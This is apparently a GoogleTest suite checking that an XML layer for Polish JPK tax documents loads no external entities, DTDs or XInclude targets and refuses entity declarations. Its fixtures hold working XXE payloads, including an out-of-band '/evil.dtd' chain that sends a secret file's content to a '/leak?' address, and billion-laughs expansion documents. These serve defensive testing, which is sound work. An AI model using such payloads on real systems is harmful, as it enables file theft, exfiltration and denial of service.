// Documents from outside that try to make the parser load something: an external entity, a
// parameter entity with an out-of-band address, an external DTD, an inclusion. Every road of
// the XML layer that reads such a document loads nothing: no file is read, no request is made.
// A document that declares entities (to expand them without bound) is refused with a report
// line before anything expands them.
#include <gtest/gtest.h>
#include <libxml/xinclude.h>

#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "jpk_documents.h"
#include "loopback_server.h"
#include "platform/libraries/xml.h"
#include "support/test_support.h"
#include "xml/document_facts.h"
#include "xml/outside_documents.h"
#include "xml/receipt.h"
#include "xml/schema_validation.h"
#include "xml/work_scope.h"
#include "xml/xml_libraries.h"
#include "xml_fixture.h"

namespace qerlin::xml::test {
namespace {

namespace fs = std::filesystem;
using qerlin::test::Answer;
using qerlin::test::LoopbackServer;
using qerlin::test::SeenRequest;

// Any output that contains this marker proves that a file or a server answer was loaded.
constexpr const char* kSecret = "TOP-SECRET-VALUE";

// Every option bit libxml2 has, as a caller that ignores parse errors passes them.
constexpr int kEveryOption = 0x7FFFFF;

class UntrustedXml : public XmlLayerTest {
 protected:
  void SetUp() override {
    XmlLayerTest::SetUp();
    StartXmlLib(false);
    // secret.txt serves the plain-text tries; secret.dtd declares the entity `leak` whose value is
    // the marker, for the local parameter-entity try.
    qerlin::test::WriteFile(secrets_.path() / "secret.txt", kSecret);
    qerlin::test::WriteFile(secrets_.path() / "secret.dtd",
                            std::string("<!ENTITY leak \"") + kSecret + "\">");
  }

  std::string secretFile(const char* name) const {
    return "file://" + (secrets_.path() / name).string();
  }
  std::string url(const std::string& path) const { return server_.origin() + path; }

  struct Attempt {
    const char* name;
    std::string document;
  };
  // Each try tests one loading road: an external entity from a file and from the web, a parameter
  // entity fetched remotely, a local DTD, an external DTD whose ATTLIST would give r a default
  // attribute holding the marker, and XInclude of text, XML and DTD targets.
  std::vector<Attempt> attempts() const {
    return {
        {"external entity, file",
         "<!DOCTYPE r [<!ENTITY x SYSTEM \"" + secretFile("secret.txt") + "\">]><r>&x;</r>"},
        {"external entity, web",
         "<!DOCTYPE r [<!ENTITY x SYSTEM \"" + url("/entity") + "\">]><r>&x;</r>"},
        {"parameter entity, out-of-band address",
         "<!DOCTYPE r [<!ENTITY % p SYSTEM \"" + url("/evil.dtd") + "\"> %p;]><r>&e;</r>"},
        {"parameter entity, local file", "<!DOCTYPE r [<!ENTITY % p SYSTEM \"" +
                                             secretFile("secret.dtd") +
                                             "\"> %p;]>"
                                             "<r>&leak;</r>"},
        {"external DTD with a default attribute",
         "<!DOCTYPE r SYSTEM \"" + url("/external.dtd") + "\"><r/>"},
        {"inclusion",
         "<r xmlns:xi=\"http://www.w3.org/2001/XInclude\">"
         "<xi:include href=\"" +
             secretFile("secret.txt") +
             "\" parse=\"text\"/>"
             "<xi:include href=\"" +
             url("/included.xml") +
             "\"/>"
             "<xi:include href=\"" +
             secretFile("secret.dtd") + "\" parse=\"text\"/></r>"},
    };
  }

  void expectNothingLoaded(const std::string& what, const std::string& output) {
    // Error text is part of what is searched, because a message can quote the content it read.
    EXPECT_EQ(output.find(kSecret), std::string::npos) << what << ":\n" << output;
    // The server counts every request, so even a fetch whose answer was thrown away makes this
    // fail.
    EXPECT_EQ(server_.requests().size(), 0u) << what;
  }

  qerlin::test::TempDir secrets_;
  LoopbackServer server_{[this](const SeenRequest& request) {
    // If loaded, /evil.dtd reads secret.txt into %f and declares `e` with an address of /leak?
    // followed by that content, so expanding &e; would send the marker in a request.
    if (request.target == "/evil.dtd")
      return Answer{200,
                    "<!ENTITY % f SYSTEM \"" + secretFile("secret.txt") +
                        "\"><!ENTITY % w \"<!ENTITY e SYSTEM '" + url("/leak?") + "%f;'>\"> %w;",
                    {}};
    if (request.target == "/external.dtd")
      return Answer{200, std::string("<!ATTLIST r a CDATA \"") + kSecret + "\">", {}};
    // Every other path answers with the marker itself as the body.
    return Answer{200, kSecret, {}};
  }};
};

TEST_F(UntrustedXml, ParsingWithAnyOptionsLoadsNothing) {
  for (const Attempt& attempt : attempts()) {
    for (int options : {0, kQuietOptions, kEveryOption}) {
      // A refused document gives null; then only the error text is checked.
      platform::XmlDocPtr doc = ReadOutsideMemory(attempt.document, options);
      // Serialising shows whatever the parser substituted or added: entity text, default
      // attributes or included nodes.
      const std::string output = doc ? SerialiseXml(doc.get(), false) : std::string();
      expectNothingLoaded(std::string(attempt.name) + ", options " + std::to_string(options),
                          output + XmlErrorText());
    }
  }
}

TEST_F(UntrustedXml, TheLayersDocumentRoadsLoadNothing) {
  const fs::path file = secrets_.path() / "dokument.xml";
  for (const Attempt& attempt : attempts()) {
    // The same document is written to a file, so the roads that take a path read exactly what the
    // roads that take text receive.
    qerlin::test::WriteFile(file, attempt.document);
    std::vector<std::string> namespaces;
    DocumentFacts facts;
    std::string prepared;
    PrepareXmlForValidation("", attempt.document, namespaces, facts, prepared);
    // The first result is copied before the second call reuses `prepared`.
    std::string output = prepared;
    PrepareXmlForValidation(file.string(), "", namespaces, facts, prepared);
    output += prepared + ReformatXml(attempt.document);
    ScanLargeXmlHeader(file.string(), facts);
    // The header scan copies values out of the document into facts, so anything it loaded would
    // reach the output through them.
    output += facts.formCode + facts.systemCode;
    if (platform::XmlDocPtr doc = ReadOutsideFile(file.string(), kEveryOption))
      output += SerialiseXml(doc.get(), false);
    expectNothingLoaded(attempt.name, output + XmlErrorText());
  }
}

// One 100 KB entity referenced 20,000 times in a JPK document, and a receipt whose entities
// nest ten deep: each would expand to gigabytes.
std::string WideEntityDocument() {
  std::string document =
      "<?xml version=\"1.0\" encoding=\"UTF-8\"?><!DOCTYPE JPK [<!ENTITY big \"" +
      std::string(100 * 1024, 'x') +
      "\">]><JPK xmlns=\"http://crd.gov.pl/wzor/2025/12/19/14090/\"><Naglowek>"
      "<KodFormularza kodSystemowy=\"JPK_V7M (3)\" wersjaSchemy=\"1-0E\">JPK_VAT"
      "</KodFormularza></Naglowek><Podmiot1>";
  // 20,000 references × 102,400 bytes comes to 2,048,000,000 bytes once expanded, from a document
  // of about 200 KB.
  for (int i = 0; i < 20000; ++i) document += "&big;";
  return document + "</Podmiot1></JPK>";
}

std::string NestedEntityReceipt() {
  // e0 is 64 bytes and every level refers to the previous one ten times, so e10 expands to 64 ×
  // 10^10 bytes (640 GB) from eleven short declarations.
  std::string declarations = "<!ENTITY e0 \"" + std::string(64, 'x') + "\">";
  for (int level = 1; level <= 10; ++level) {
    declarations += "<!ENTITY e" + std::to_string(level) + " \"";
    for (int i = 0; i < 10; ++i) declarations += "&e" + std::to_string(level - 1) + ";";
    declarations += "\">";
  }
  return "<?xml version=\"1.0\" encoding=\"UTF-8\"?><!DOCTYPE ds:Signature [" + declarations +
         "]><ds:Signature xmlns:ds=\"http://www.w3.org/2000/09/xmldsig#\"><ds:Object>"
         "<Potwierdzenie wersjaSchemy=\"7.0\"><NazwaPodmiotuPrzyjmujacego>&e10;"
         "</NazwaPodmiotuPrzyjmujacego></Potwierdzenie></ds:Object></ds:Signature>";
}

// The line stops at the opening quotation mark; the tests append the entity name and the closing
// text themselves.
constexpr const char* kRefusedLine =
    "<font color=\"red\">Dokument z deklaracją typu dokumentu (DOCTYPE) definiującą encje nie "
    "zostanie przetworzony (encja \u201e";

TEST_F(UntrustedXml, EntityDeclarationsAreRefusedBeforeAnythingExpandsThem) {
  const fs::path file = secrets_.path() / "encje.xml";
  for (const std::string& document : {WideEntityDocument(), NestedEntityReceipt()}) {
    qerlin::test::WriteFile(file, document);
    for (int options : {0, kQuietOptions, kEveryOption}) {
      SCOPED_TRACE(options);
      // Errors are cleared for each option set, so the count covers only the two reads below.
      ClearXmlErrors();
      EXPECT_FALSE(ReadOutsideMemory(document, options));
      EXPECT_FALSE(ReadOutsideFile(file.string(), options));
      // One report line per read: each refusal is recorded once.
      ASSERT_EQ(XmlErrorCount(), 2);
      // The refusal is the first thing reported, before any other parser message.
      EXPECT_EQ(XmlErrorText().find(kRefusedLine), 0u) << XmlErrorText();
    }
  }
  ClearXmlErrors();
  // A declaration without entities is no harm.
  EXPECT_TRUE(ReadOutsideMemory("<!DOCTYPE r [<!ELEMENT r ANY>]><r>a &amp; b</r>", 0));
  EXPECT_EQ(XmlErrorCount(), 0);
}

TEST_F(UntrustedXml, TheValidationAndTheReceiptPageReportTheRefusal) {
  std::string report;
  EXPECT_FALSE(ValidateXmlWithSchema("", WideEntityDocument(), buffer_.path().string(),
                                     xsd_.path().string(), report));
  // The wide document's only entity, big, is the one named in the refusal.
  EXPECT_NE(report.find(std::string(kRefusedLine) + "big\u201d).</font><br>"), std::string::npos)
      << report;

  const std::string page = PrepareHTMLUPOPage(NestedEntityReceipt(), "");
  // The receipt declares e0 first, and e0 is the name the page gives.
  EXPECT_NE(page.find(std::string(kRefusedLine) + "e0\u201d).</font><br>"), std::string::npos)
      << page;
  // A page under 1000 bytes shows that nothing was expanded into it.
  EXPECT_LT(page.size(), 1000u);
  // The refusal ends up in the page, not in the layer's error list.
  EXPECT_EQ(XmlErrorCount(), 0);
  FreeReceiptComponent();
}

// `document` written to `path` with blanks before its root's end tag, `size` bytes in all.
void WritePadded(const fs::path& path, const std::string& document, uint64_t size) {
  // The document must contain "</JPK>"; the blanks go in just before it, so the padded file stays
  // well formed.
  const size_t tail = document.rfind("</JPK>");
  std::ofstream out(path, std::ios::binary | std::ios::trunc);
  out << document.substr(0, tail);
  const std::string blanks(1 << 20, ' ');
  // The padding is size minus the document's length, so a size of 0 (or any size below the length)
  // writes the document unpadded; blanks are written in pieces of at most 1 MiB.
  for (uint64_t left = size > document.size() ? size - document.size() : 0; left > 0;) {
    const size_t count = static_cast<size_t>(std::min<uint64_t>(left, blanks.size()));
    out.write(blanks.data(), static_cast<std::streamsize>(count));
    left -= count;
  }
  out << document.substr(tail);
}

// A JPK document whose declaration nests parameter entities ten deep, against the rule that
// keeps them out of the internal subset's declarations: libxml2 gives up inside it.
std::string NestedParameterEntityDocument() {
  // The same growth as NestedEntityReceipt, 64 × 10^10 bytes, but built from parameter entities.
  std::string declarations = "<!ENTITY % e0 \"" + std::string(64, 'x') + "\">";
  for (int level = 1; level <= 10; ++level) {
    declarations += "<!ENTITY % e" + std::to_string(level) + " \"";
    for (int i = 0; i < 10; ++i) declarations += "%e" + std::to_string(level - 1) + ";";
    declarations += "\">";
  }
  return "<?xml version=\"1.0\" encoding=\"UTF-8\"?><!DOCTYPE JPK [" + declarations +
         "]><JPK xmlns=\"http://crd.gov.pl/wzor/2025/12/19/14090/\"><Naglowek><KodFormularza "
         "kodSystemowy=\"JPK_V7M (3)\" wersjaSchemy=\"1-0E\">JPK_VAT</KodFormularza>"
         "</Naglowek></JPK>";
}

// Whatever its size, and so whichever way it is validated (written out again, parsed whole or
// streamed from the file), a document that declares entities gets the same refusal, also where
// its schema is at hand.
TEST_F(UntrustedXml, EverySizeOfDocumentGetsTheSameRefusal) {
  QERLIN_REQUIRE_SHARED_DATA(kV7mData);
  CopyV7mSchemas(buffer_.path(), kV7mSchemaName);
  const fs::path file = secrets_.path() / "encje.xml";
  const struct {
    std::string document;
    const char* entity;
  } documents[] = {{WideEntityDocument(), "big"}, {NestedParameterEntityDocument(), "e0"}};
  for (const auto& [document, entity] : documents) {
    const std::string refused = std::string(kRefusedLine) + entity + "\u201d).</font><br>";
    std::string first;
    // The three sizes are chosen to land on the three validation paths that ValidationPathFor
    // distinguishes; the trace names whether this one streams.
    for (const uint64_t size : {uint64_t{0}, kReformatLimit + 1, kStreamLimit}) {
      SCOPED_TRACE(std::string(entity) + (ValidationPathFor(size) == ValidationPath::Streamed
                                              ? ", streamed"
                                              : ", in memory"));
      WritePadded(file, document, size);
      std::string report;
      EXPECT_FALSE(ValidateXmlWithSchema(file.string(), "", buffer_.path().string(),
                                         xsd_.path().string(), report));
      // One shape on every path: the file named first, then why.
      EXPECT_EQ(report.find("<p>\r\n<font color=\"red\">Błąd przetwarzania pliku: " +
                            file.string() + " !</font><br>\r\n"),
                0u)
          << report;
      EXPECT_NE(report.find(refused), std::string::npos) << report;
      EXPECT_EQ(report.find("Błąd walidacji wewnętrznej"), std::string::npos) << report;
      // The first report is kept, and every later size must give exactly the same text.
      if (first.empty()) first = report;
      EXPECT_EQ(report, first);
    }
  }
  fs::remove(file);
}

TEST_F(UntrustedXml, ProcessingInclusionsOfAnOutsideDocumentLoadsNothing) {
  for (const Attempt& attempt : attempts()) {
    platform::XmlDocPtr doc = ReadOutsideMemory(attempt.document, 0);
    // A document the reader refused has nothing to process, so it is skipped.
    if (!doc) continue;
    {
      // The scope applies the outside-document policy only while the inclusions are processed, and
      // the policy ends when the block closes.
      XmlWorkScope scope(EntityPolicy::OutsideDocument);
      xmlXIncludeProcessFlags(doc.get(), kEveryOption);
    }
    expectNothingLoaded(attempt.name, SerialiseXml(doc.get(), false) + XmlErrorText());
  }
}

TEST_F(UntrustedXml, CodeOutsideTheLayerReachesNoNetworkThroughTheLoader) {
  // The libraries are started here, since this test calls libxml2 directly instead of going
  // through the layer.
  EnsureXmlLibraries();
  const std::string document = "<!DOCTYPE r SYSTEM \"" + url("/external.dtd") + "\"><r>&x;</r>";
  // No XmlWorkScope: the thread has no policy; libxml2's own network code is never reached,
  // even without XML_PARSE_NONET.
  platform::XmlDocPtr doc(xmlReadMemory(document.data(), static_cast<int>(document.size()), nullptr,
                                        nullptr,
                                        XML_PARSE_DTDLOAD | XML_PARSE_DTDATTR | XML_PARSE_NOENT |
                                            XML_PARSE_NOERROR | XML_PARSE_NOWARNING));
  // Only the absence of requests is checked; the document itself may or may not be produced.
  EXPECT_EQ(server_.requests().size(), 0u);
}

}  // namespace
}  // namespace qerlin::xml::test
